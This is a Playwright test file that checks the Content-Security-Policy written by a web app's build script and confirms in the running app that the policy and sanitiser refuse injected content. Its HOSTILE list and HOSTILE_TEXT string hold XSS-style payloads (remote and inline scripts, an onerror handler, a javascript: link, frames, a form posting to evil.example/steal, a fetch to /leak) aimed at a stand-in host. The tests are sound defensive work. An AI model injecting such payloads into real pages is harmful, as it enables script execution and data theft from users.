import { createHash } from 'node:crypto';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import type { Page } from '@playwright/test';

import { buildDir, repoRoot } from '../support/builds';
import { test, expect, CSP_VIOLATION_MARK, REPORT_CSP_VIOLATIONS } from '../support/fixtures';
import { APP_ID, PHONE, publishWithText, RICH_TEXT_PLACES } from './rich-text-places';

interface PolicyScript {
  writeContentSecurityPolicy(dir: string, options?: { settings?: object; env?: object }): string;
}
const loadPolicyScript = () =>
  import(join(repoRoot, 'scripts', 'content-security-policy.mjs')) as Promise<PolicyScript>;

/** The policy's directives by name, each with its list of sources. */
function directivesOf(policy: string): Record<string, string[]> {
  return Object.fromEntries(
    policy
      .split(';')
      .map((directive) => directive.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  );
}

test.use({ trace: 'off' });

/** The page's own origin, on the web and in the iOS app. */
const OWN = ["'self'", 'capacitor://localhost'];
const sha256 = (text: string) => `'sha256-${createHash('sha256').update(text).digest('base64')}'`;

test.describe('the policy a build writes', () => {
  const START_SCRIPT = "document.documentElement.classList.add('starting');";
  const PAGE =
    '<!doctype html>\n<html lang="it">\n  <head>\n    <meta charset="utf-8"/>\n    <title>Plumaret</title>\n' +
    `    <script>${START_SCRIPT}</script>\n  </head>\n  <body>\n    <app-root></app-root>\n` +
    '  <script src="main-X.js" type="module"></script>\n  <script type="module">\n  import("./later.js");\n  </script></body>\n</html>\n';
  const GUI = { theme: { app_src: 'https://img.artist.example/sfondo.jpg', intro_src: null } };
  const DATA = {
    user: { avatar: 'https://img.artist.example/avatar.jpg' },
    images: {
      '1': {
        src: 'https://cdn.pictures.example:8443/a.jpg',
        thumb: 'https://cdn.pictures.example:8443/t.jpg',
      },
    },
    contents: {
      '2': { text: '<img src="https://tracker.example/p.gif">', url: 'https://www.youtube.com/embed/x' },
    },
  };
  const SETTINGS = {
    appId: 204,
    apiBaseUrl: 'https://api.example.org/v1',
    bucketBaseUrl: 'https://bucket.example.org/files',
    redirectBaseUrl: 'https://www.example.org',
    privacyPolicyUrl: 'https://www.example.org/privacy',
  };
  let dir: string;

  test.beforeEach(() => {
    dir = mkdtempSync(join(tmpdir(), 'policy-'));
    mkdirSync(join(dir, 'assets'));
    writeFileSync(join(dir, 'index.html'), PAGE);
    writeFileSync(join(dir, 'assets', 'gui-204.json'), JSON.stringify(GUI));
    writeFileSync(join(dir, 'assets', 'data-204.json'), JSON.stringify(DATA));
  });
  test.afterEach(() => rmSync(dir, { recursive: true, force: true }));

  test("names exactly the build's service, bucket, pictures, socket and players, and hashes every inline script", async () => {
    const { writeContentSecurityPolicy } = await loadPolicyScript();
    const policy = writeContentSecurityPolicy(dir, { settings: SETTINGS, env: {} });

    expect(directivesOf(policy)).toEqual({
      'default-src': ["'none'"],
      'script-src': [...OWN, sha256(START_SCRIPT), sha256('\n  import("./later.js");\n  ')],
      'style-src': [...OWN, "'unsafe-inline'"],
      'img-src': [
        ...OWN,
        'data:',
        'https://api.example.org',
        'https://bucket.example.org',
        'https://cdn.pictures.example:8443',
        'https://img.artist.example',
        'https://img.youtube.com',
      ],
      'font-src': OWN,
      'connect-src': [
        ...OWN,
        'https://api.example.org',
        'https://bucket.example.org',
        'wss://api.example.org',
      ],
      'frame-src': [
        'https://www.youtube.com',
        'https://youtube.com',
        'https://www.youtube-nocookie.com',
        'https://player.vimeo.com',
      ],
      'manifest-src': OWN,
      'worker-src': OWN,
      'object-src': ["'none'"],
      'base-uri': OWN,
      'form-action': ["'none'"],
    });
    // The policy covers the page from its first tag on, and a second run replaces it.
    writeContentSecurityPolicy(dir, { settings: SETTINGS, env: {} });
    const html = readFileSync(join(dir, 'index.html'), 'utf8');
    expect(html.match(/Content-Security-Policy/g)).toHaveLength(1);
    expect(html).toMatch(
      /<meta charset="utf-8"\/>\s*<meta http-equiv="Content-Security-Policy" content="[^"]+">\s*<title>/,
    );
  });

  test('of a build served by the stand-in: its own origin, and the pictures its documents name', async () => {
    const { writeContentSecurityPolicy } = await loadPolicyScript();
    const empty = {
      ...SETTINGS,
      apiBaseUrl: '',
      bucketBaseUrl: '',
      redirectBaseUrl: '',
      privacyPolicyUrl: '',
    };
    const directives = directivesOf(
      writeContentSecurityPolicy(dir, {
        settings: empty,
        env: { PICTURE_ORIGINS: 'https://later.pictures.example' },
      }),
    );
    expect(directives['connect-src']).toEqual(OWN);
    expect(directives['img-src']).toEqual([
      ...OWN,
      'data:',
      'https://cdn.pictures.example:8443',
      'https://img.artist.example',
      'https://later.pictures.example',
      'https://img.youtube.com',
    ]);
  });

  test.describe('refuses to write a policy that would break the page or widen it', () => {
    const cases: [string, (page: string) => string, object, RegExp][] = [
      [
        'an inline event handler',
        (page) => page.replace('<app-root>', '<app-root onclick="go()">'),
        {},
        /inline event handlers \(onclick\)/,
      ],
      [
        'a page without charset',
        (page) => page.replace('<meta charset="utf-8"/>', ''),
        {},
        /no <meta charset>/,
      ],
      [
        'a picture host that is no origin',
        (page) => page,
        { PICTURE_ORIGINS: 'https://x.example/path' },
        /PICTURE_ORIGINS/,
      ],
    ];
    for (const [name, edit, env, message] of cases) {
      test(name, async () => {
        const { writeContentSecurityPolicy } = await loadPolicyScript();
        writeFileSync(join(dir, 'index.html'), edit(PAGE));
        expect(() => writeContentSecurityPolicy(dir, { settings: SETTINGS, env })).toThrow(message);
      });
    }
  });
});

/** What a hostile text tries beyond the sanitiser, and the directive that must refuse it. */
interface HostileCase {
  name: string;
  directive: string;
  /** Runs in the page: puts the hostile thing into the text's block, as if the sanitiser had let it through. */
  attempt: string;
  /** Loaded when the policy let it through. */
  address?: string;
}

const OUTSIDE = 'https://evil.example';
const HOSTILE: HostileCase[] = [
  {
    name: 'a remote script',
    directive: 'script-src-elem',
    address: `${OUTSIDE}/x.js`,
    attempt: `block.appendChild(Object.assign(document.createElement('script'), { src: '${OUTSIDE}/x.js' }));`,
  },
  {
    name: 'an inline script',
    directive: 'script-src-elem',
    attempt: `const s = document.createElement('script'); s.textContent = 'window.__ran = "inline"'; block.appendChild(s);`,
  },
  {
    name: 'an event handler',
    directive: 'script-src-attr',
    attempt: `block.innerHTML = '<img src="data:," onerror="window.__ran = \\'handler\\'">';`,
  },
  {
    name: 'a script address',
    directive: 'script-src-elem',
    attempt: `const a = document.createElement('a'); a.href = 'javascript:window.__ran = "address"'; document.body.appendChild(a); a.click();`,
  },
  { name: 'eval', directive: 'script-src', attempt: `setTimeout('window.__ran = "eval"');` },
  {
    name: 'a frame off the video allow-list',
    directive: 'frame-src',
    address: `${OUTSIDE}/frame`,
    attempt: `block.innerHTML = '<iframe src="${OUTSIDE}/frame"></iframe>';`,
  },
  {
    name: 'a data: frame',
    directive: 'frame-src',
    attempt: `block.innerHTML = '<iframe src="data:text/html,<script>parent.__ran = 1</script>"></iframe>';`,
  },
  {
    name: 'a script in a srcdoc frame',
    directive: 'script-src-elem',
    attempt: `block.innerHTML = '<iframe srcdoc="<script>parent.__ran = &quot;srcdoc&quot;</script>"></iframe>';`,
  },
  {
    name: 'an object',
    directive: 'object-src',
    address: `${OUTSIDE}/x.swf`,
    attempt: `block.innerHTML = '<object data="${OUTSIDE}/x.swf"></object>';`,
  },
  {
    name: 'a form target',
    directive: 'form-action',
    address: `${OUTSIDE}/steal`,
    attempt: `block.innerHTML = '<form action="${OUTSIDE}/steal" method="post"><input name="q" value="1"></form>'; block.querySelector('form').submit();`,
  },
  {
    name: 'a base address',
    directive: 'base-uri',
    // Before the page's own base, which would win otherwise.
    attempt: `document.head.prepend(Object.assign(document.createElement('base'), { href: '${OUTSIDE}/' }));`,
  },
  {
    name: 'a remote stylesheet',
    directive: 'style-src-elem',
    address: `${OUTSIDE}/x.css`,
    attempt: `block.innerHTML = '<link rel="stylesheet" href="${OUTSIDE}/x.css">';`,
  },
  {
    name: 'a tracking picture',
    directive: 'img-src',
    address: `${OUTSIDE}/p.gif`,
    attempt: `block.innerHTML = '<img src="${OUTSIDE}/p.gif">';`,
  },
  {
    name: 'a request to another host',
    directive: 'connect-src',
    address: `${OUTSIDE}/leak`,
    attempt: `fetch('${OUTSIDE}/leak').catch(() => {});`,
  },
];

const HOSTILE_TEXT =
  `<p>testo</p><script src="${OUTSIDE}/x.js"></script><iframe src="${OUTSIDE}/frame"></iframe>` +
  `<form action="${OUTSIDE}/steal"><input name="q"><button>Invia</button></form>` +
  `<object data="${OUTSIDE}/x.swf"></object><a href="javascript:window.__ran=1">x</a>`;

test.describe('in the built app', () => {
  test('the page carries the policy of its build', async ({ page, app }) => {
    await app.open('/');
    const built = readFileSync(join(buildDir(APP_ID), 'index.html'), 'utf8');
    const policy = /http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(built)?.[1];
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
      'content',
      policy!,
    );
    expect(directivesOf(policy!)['script-src']).not.toContain("'unsafe-inline'");
    expect(policy).not.toContain('unsafe-eval');
  });

  test("a hostile text's script, frame and form target: dropped by the sanitiser, refused by the policy", async ({
    browser,
    standin,
  }) => {
    // A context of its own: this test provokes refusals on purpose, which the fixture's page would count.
    const context = await browser.newContext(PHONE);
    const page = await context.newPage();
    const requested: string[] = [];
    await context.route(`${OUTSIDE}/**`, (route) => {
      requested.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>x</p>' });
    });
    const refusals = await watchRefusals(page);
    const place = RICH_TEXT_PLACES['contentText'];
    publishWithText(standin, place, HOSTILE_TEXT);
    await page.goto(`${standin.url}${place.start}?preview=1&appID=${APP_ID}`);
    await place.walk(page);
    const block = page.locator(place.blocks[0]);
    await expect(block).toContainText('testo');
    // After the second rendering, which keeps frames of the players.
    await page.waitForTimeout(1200);
    expect(await block.locator('script, iframe, form, object, [href^="javascript"]').count()).toBe(0);
    expect(requested).toEqual([]);
    expect(refusals.all()).toEqual([]);

    const failures: string[] = [];
    for (const hostile of HOSTILE) {
      const before = { requested: requested.length, refusals: refusals.all().length };
      await page.evaluate(
        `(() => { const block = document.querySelector('${place.blocks[0]}'); ${hostile.attempt} })()`,
      );
      await expect
        .poll(() =>
          refusals
            .all()
            .slice(before.refusals)
            .some((line) => line.includes(hostile.directive)),
        )
        .toBe(true)
        .catch(() => failures.push(`${hostile.name}: no refusal of ${hostile.directive}`));
      if (requested.length > before.requested)
        failures.push(`${hostile.name}: ${requested.slice(before.requested)} loaded`);
    }
    const ran = await page.evaluate(() => (window as unknown as { __ran?: unknown }).__ran);
    if (ran !== undefined) failures.push(`a script ran: ${String(ran)}`);
    // The refused form and script address leave Playwright waiting for a navigation: ask the page itself.
    const stayed = await page.evaluate(() => document.querySelector('page-content') !== null);
    if (!stayed || !page.url().includes('/content/')) failures.push(`the screen was left for ${page.url()}`);
    await context.close();

    console.log(`content security policy: ${HOSTILE.length} tried, ${HOSTILE.length - failures.length} held`);
    expect(failures).toEqual([]);
  });
});

/** The page's refusals, in every frame, as the fixture reports them: directive and blocked address. */
async function watchRefusals(page: Page) {
  const lines: string[] = [];
  page.on('console', (message) => {
    if (message.text().startsWith(CSP_VIOLATION_MARK)) lines.push(message.text());
  });
  await page.addInitScript(REPORT_CSP_VIOLATIONS);
  return { all: () => [...lines] };
}
